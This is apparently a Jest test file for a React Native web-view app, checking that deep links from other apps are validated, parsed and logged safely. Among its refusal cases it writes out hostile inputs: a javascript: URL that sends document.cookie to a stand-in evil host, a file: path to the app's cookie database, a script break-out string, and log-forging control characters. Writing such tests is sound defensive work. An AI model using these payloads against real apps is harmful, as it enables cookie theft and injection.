// Links that other apps open the app with, on the real platform adapters with only the native
// side stubbed: Linking's IntentAndroid module and 'url' event, RNCWebView's props, commands
// and module, BackHandler's native event.
import { act, fireEvent, render, screen } from '@testing-library/react-native';
import { DeviceEventEmitter, NativeModules } from 'react-native';
import { Commands } from 'react-native-webview/src/RNCWebViewNativeComponent';

import { OrvaneApp } from '../app/orvane-app';
import { registerPlatform } from '../app/register-platform';
import { builtSettings } from '../platform/build-settings';
import { PlatformContext, usePlatform, type Platform } from '../platform/platform';
import { androidDialogs } from '../test-support/android-dialog';
import {
  deliverNativeBatch,
  nativeWebViews,
  type NativeReport,
} from '../test-support/native-web-view';

const { connectionFailure: failureView } = builtSettings();

const intentModule = NativeModules.IntentAndroid as {
  getInitialURL: jest.Mock;
  openURL: jest.Mock;
};
const lockModule = NativeModules.RNCWebViewModule as {
  shouldStartLoadWithLockIdentifier: jest.Mock;
};
const home = { uri: 'https://example.com' };

beforeAll(() => {
  NativeModules.RNDeviceInfo = { getUserAgent: jest.fn(() => Promise.resolve('Mozilla/5.0 wv')) };
  registerPlatform({ write: jest.fn() });
});

/** The platform that start-up bound. */
function boundPlatform(): Platform {
  let platform!: Platform;
  function Probe() {
    platform = usePlatform();
    return null;
  }
  render(<Probe />).unmount();
  return platform;
}

/** The app as a build with SITE_APP_LINKS on (unless told otherwise) runs. */
async function startApp({ appLinks = true, openedWith = null as string | null } = {}) {
  intentModule.getInitialURL.mockResolvedValue(openedWith);
  const log = { write: jest.fn() };
  render(
    <PlatformContext.Provider value={{ ...boundPlatform(), log }}>
      <OrvaneApp settings={{ ...builtSettings(), appLinks }} />
    </PlatformContext.Provider>,
  );
  await act(async () => {});
  expect(nativeWebViews()).toHaveLength(1);
  return { log };
}

const linkArrives = (url: string) =>
  act(async () => {
    DeviceEventEmitter.emit('url', { url });
  });

/** A document shown in the main frame and loaded, reported as the component reports one. */
const pageLoaded = (url: string, canGoBack = false) =>
  deliverNativeBatch(
    ['onLoadingStart', { url, canGoBack }],
    ['onLoadingFinish', { url, canGoBack }],
  );

/** The addresses that the scripts run in the web view send the page to. */
const navigationsTo = (javascriptCalls: jest.SpyInstance) =>
  javascriptCalls.mock.calls
    .map(([, script]) => /return location\.assign\((".*")\); \}\)\(\); true;$/s.exec(script)?.[1])
    .filter((literal) => literal !== undefined)
    .map((literal) => JSON.parse(literal!));

/** The addresses loaded from outside any page. */
const loadsOf = (loadUrl: jest.SpyInstance) => loadUrl.mock.calls.map(([, url]) => url);

describe('a link that opens the app', () => {
  it('starts the first web view there, when it is an https address of the site', async () => {
    const { log } = await startApp({ openedWith: 'https://www.example.com/orders/42?from=mail' });

    expect(nativeWebViews()[0].props.newSource).toEqual({
      uri: 'https://www.example.com/orders/42?from=mail',
    });
    expect(log.write).not.toHaveBeenCalled();
  });

  const long = `intent://example.com/${'x'.repeat(5000)}#Intent;end`;
  it.each([
    ['another host', 'https://evil.example.net/steal'],
    ['plain http', 'http://example.com/'],
    ['an intent: address', 'intent://pay#Intent;package=com.evil;end'],
    ['a javascript: address', 'javascript:fetch("//evil.net/"+document.cookie)'],
    ['a file: address', 'file:///data/data/com.example.shop/databases/cookies'],
    ['a content: address', 'content://media/external/images/1'],
    ['text that does not parse', 'not a link at all'],
    ['a long address of another app', long],
  ])('is refused when it is %s: home, one line in the log, nothing handed on', async (_, link) => {
    const { log } = await startApp({ openedWith: link });

    expect(nativeWebViews()[0].props.newSource).toEqual(home);
    expect(intentModule.openURL).not.toHaveBeenCalled();
    expect(log.write).toHaveBeenCalledTimes(1);
    const line: string = log.write.mock.calls[0][0];
    expect(line).toContain(JSON.stringify(link.length > 200 ? `${link.slice(0, 200)}…` : link));
    expect(line.length).toBeLessThan(400);
  });

  it('is quoted in the log with no character that could forge or reorder a line', async () => {
    const link = `intent://\u009b2J\u0085\u2028\u2029\u202e\u2066${'x'.repeat(180)}😀😀😀😀😀😀`;
    const { log } = await startApp({ openedWith: link });

    const line: string = log.write.mock.calls[0][0];
    expect(line).not.toMatch(/[\u0080-\u009f\u2028\u2029\u202a-\u202e\u2066-\u2069]/);
    expect(line).not.toMatch(
      /[\ud800-\udbff](?![\udc00-\udfff])|(?<![\ud800-\udbff])[\udc00-\udfff]/,
    );
    expect(line).toContain('\\u009b2J\\u0085\\u2028\\u2029\\u202e\\u2066');
    expect(line).toMatch(/\\ud83d\\ude00…"$/);
  });

  it.each([
    [
      'a retry after the first load failed',
      () =>
        deliverNativeBatch([
          'onLoadingError',
          { url: 'https://example.com/deep', code: -2, description: 'offline' },
        ]).then(() => fireEvent.press(screen.getByRole('button', { name: failureView.retry }))),
    ],
    [
      'the web view that replaces a lost renderer',
      () => deliverNativeBatch(['onRenderProcessGone', { url: 'https://example.com/deep' }]),
    ],
  ])('is where %s starts again', async (_, startAgain) => {
    await startApp({ openedWith: 'https://example.com/deep' });
    const first = nativeWebViews()[0];

    await startAgain();

    expect(nativeWebViews()).toHaveLength(1);
    expect(nativeWebViews()[0]).not.toBe(first);
    expect(nativeWebViews()[0].props.newSource).toEqual({ uri: 'https://example.com/deep' });
  });

  it('is ignored without SITE_APP_LINKS, like the links that arrive later', async () => {
    const injectJavaScript = jest.spyOn(Commands, 'injectJavaScript');
    const { log } = await startApp({ appLinks: false, openedWith: 'https://example.com/a' });
    await pageLoaded('https://example.com/');

    await linkArrives('https://example.com/b');

    expect(nativeWebViews()[0].props.newSource).toEqual(home);
    expect(navigationsTo(injectJavaScript)).toEqual([]);
    expect(log.write).not.toHaveBeenCalled();
  });
});

describe('a link while the app runs', () => {
  it('takes the web view on screen there, which keeps its history for back', async () => {
    const injectJavaScript = jest.spyOn(Commands, 'injectJavaScript');
    const goBack = jest.spyOn(Commands, 'goBack');
    await startApp();
    const webView = nativeWebViews()[0];
    await pageLoaded('https://example.com/cart');

    await linkArrives('https://example.com/orders/7');
    await pageLoaded('https://example.com/orders/7', true);
    await act(async () => {
      DeviceEventEmitter.emit('hardwareBackPress');
    });

    expect(nativeWebViews()).toEqual([webView]);
    expect(navigationsTo(injectJavaScript)).toEqual(['https://example.com/orders/7']);
    expect(goBack).toHaveBeenCalledTimes(1);
    expect(androidDialogs()).toHaveLength(0);
  });

  it('cannot break out of the script that carries it', async () => {
    const injectJavaScript = jest.spyOn(Commands, 'injectJavaScript');
    await startApp();
    await pageLoaded('https://example.com/');
    // Long enough that its tail travels as sent, quotes and all.
    const link = `https://example.com/${'a'.repeat(3000)}");alert(1);("\\\u2028</script>`;

    await linkArrives(link);

    expect(navigationsTo(injectJavaScript)).toEqual([link]);
  });

  it('starts a fresh web view there while the failure view shows', async () => {
    await startApp();
    await deliverNativeBatch([
      'onLoadingError',
      { url: 'https://example.com/', code: -2, description: 'offline' },
    ]);
    expect(screen.getByText(failureView.message)).toBeTruthy();

    await linkArrives('https://example.com/news');

    expect(screen.queryByText(failureView.message)).toBeNull();
    expect(nativeWebViews()[0].props.newSource).toEqual({ uri: 'https://example.com/news' });
  });

  it('starts a fresh web view there before the first page has loaded', async () => {
    await startApp();
    const loading = nativeWebViews()[0];

    await linkArrives('https://example.com/news');

    expect(nativeWebViews()).toHaveLength(1);
    expect(nativeWebViews()[0]).not.toBe(loading);
    expect(nativeWebViews()[0].props.newSource).toEqual({ uri: 'https://example.com/news' });
  });

  it('is sent parsed, never as its text, which a page would resolve against its own address', async () => {
    const injectJavaScript = jest.spyOn(Commands, 'injectJavaScript');
    await startApp();
    await pageLoaded('https://www.example.com/shop/');

    await linkArrives('https:example.com/orders/7');

    expect(navigationsTo(injectJavaScript)).toEqual(['https://example.com/orders/7']);
  });

  it('starts the first web view at the parsed link', async () => {
    await startApp({ openedWith: 'HTTPS:\\\\Example.com\\orders\\7' });

    expect(nativeWebViews()[0].props.newSource).toEqual({ uri: 'https://example.com/orders/7' });
  });

  const callback = 'https://example.com/auth/callback?code=4%2F0AbCd&state=s1';
  it.each([
    [
      "a form's answer from another host",
      () => pageLoaded('https://acs.issuer.example.net/3ds/challenge'),
    ],
    [
      "the web view's own error page",
      () =>
        deliverNativeBatch(
          ['onLoadingFinish', { url: 'https://example.com/pay' }],
          ['onLoadingError', { url: 'https://example.com/pay', code: -2, description: 'offline' }],
          ['onLoadingStart', { url: 'https://example.com/pay' }],
        ),
    ],
  ])('is loaded from outside, never by script, while %s shows', async (_, showDocument) => {
    const injectJavaScript = jest.spyOn(Commands, 'injectJavaScript');
    const loadUrl = jest.spyOn(Commands, 'loadUrl');
    await startApp();
    const webView = nativeWebViews()[0];
    await pageLoaded('https://example.com/checkout');
    await showDocument();

    await linkArrives(callback);

    expect(navigationsTo(injectJavaScript)).toEqual([]);
    expect(loadsOf(loadUrl)).toEqual([callback]);
    expect(nativeWebViews()).toEqual([webView]);
  });

  it.each<[string, NativeReport]>([
    [
      'a frame of another host failed',
      ['onLoadingSubResourceError', { url: 'https://ads.example.net/', code: -2 }],
    ],
    // A cancelled navigation is reported finished, with no document of its own.
    ['a navigation was handed out', ['onLoadingFinish', { url: 'https://pay.example.net/' }]],
  ])('is sent by script to a page of the site after %s', async (_, report) => {
    const injectJavaScript = jest.spyOn(Commands, 'injectJavaScript');
    const loadUrl = jest.spyOn(Commands, 'loadUrl');
    await startApp();
    await pageLoaded('https://example.com/checkout');
    await deliverNativeBatch(report);

    await linkArrives(callback);

    expect(navigationsTo(injectJavaScript)).toEqual([callback]);
    expect(loadUrl).not.toHaveBeenCalled();
  });

  it('starts afresh there when the web view that replaced a lost renderer is still loading', async () => {
    const injectJavaScript = jest.spyOn(Commands, 'injectJavaScript');
    const loadUrl = jest.spyOn(Commands, 'loadUrl');
    await startApp();
    await pageLoaded('https://example.com/cart');
    await deliverNativeBatch(['onRenderProcessGone', { didCrash: true }]);
    const replacement = nativeWebViews()[0];
    await deliverNativeBatch(['onLoadingStart', { url: 'https://example.com/' }]);

    await linkArrives('https://example.com/orders/7');

    expect(nativeWebViews()).toHaveLength(1);
    expect(nativeWebViews()[0]).not.toBe(replacement);
    expect(nativeWebViews()[0].props.newSource).toEqual({ uri: 'https://example.com/orders/7' });
    expect(navigationsTo(injectJavaScript)).toEqual([]);
    expect(loadUrl).not.toHaveBeenCalled();
  });

  it.each([
    ['before the first load', async () => {}],
    [
      'on the failure view',
      () =>
        deliverNativeBatch([
          'onLoadingError',
          { url: 'https://example.com/', code: -2, description: 'offline' },
        ]),
    ],
  ])(
    'builds at most one more web view for a burst %s, and ends at the newest',
    async (_, before) => {
      await startApp();
      await before();
      const earlier = nativeWebViews();
      const built = new Set<unknown>();

      for (let n = 1; n <= 50; n++) {
        await linkArrives(`https://example.com/orders/${n}`);
        for (const webView of nativeWebViews()) if (!earlier.includes(webView)) built.add(webView);
      }

      expect(built.size).toBe(1);
      expect(screen.queryByText(failureView.message)).toBeNull();
      expect(nativeWebViews()).toHaveLength(1);
      expect(nativeWebViews()[0].props.newSource).toEqual({ uri: 'https://example.com/orders/50' });
    },
  );

  it('changes nothing when refused, and says so once in the log', async () => {
    const injectJavaScript = jest.spyOn(Commands, 'injectJavaScript');
    const { log } = await startApp();
    const webView = nativeWebViews()[0];
    await pageLoaded('https://example.com/');

    await linkArrives('https://evil.example.net/');

    expect(nativeWebViews()).toEqual([webView]);
    expect(navigationsTo(injectJavaScript)).toEqual([]);
    expect(intentModule.openURL).not.toHaveBeenCalled();
    expect(log.write).toHaveBeenCalledTimes(1);
  });
});

it('brings a sign-in in the browser back to the web view that started it', async () => {
  const injectJavaScript = jest.spyOn(Commands, 'injectJavaScript');
  const goBack = jest.spyOn(Commands, 'goBack');
  await startApp();
  const webView = nativeWebViews()[0];
  await pageLoaded('https://example.com/login');

  const provider =
    'https://accounts.google.com/o/oauth2/v2/auth?client_id=1&redirect_uri=https%3A%2F%2Fexample.com%2Fauth%2Fcallback&state=s1';
  await deliverNativeBatch([
    'onShouldStartLoadWithRequest',
    { url: provider, lockIdentifier: 1, navigationType: 'other' },
  ]);
  expect(lockModule.shouldStartLoadWithLockIdentifier.mock.calls).toEqual([[false, 1]]);
  expect(intentModule.openURL.mock.calls).toEqual([[provider]]);

  const callback = 'https://example.com/auth/callback?code=4%2F0AbCd&state=s1';
  await linkArrives(callback);
  expect(navigationsTo(injectJavaScript)).toEqual([callback]);
  // The page's own navigation asks the policy, which keeps the site's callback inside.
  await deliverNativeBatch(['onShouldStartLoadWithRequest', { url: callback, lockIdentifier: 2 }]);
  expect(lockModule.shouldStartLoadWithLockIdentifier.mock.calls[1]).toEqual([true, 2]);
  await pageLoaded(callback, true);

  expect(nativeWebViews()).toEqual([webView]);
  await act(async () => {
    DeviceEventEmitter.emit('hardwareBackPress');
  });
  expect(goBack).toHaveBeenCalledTimes(1);
});
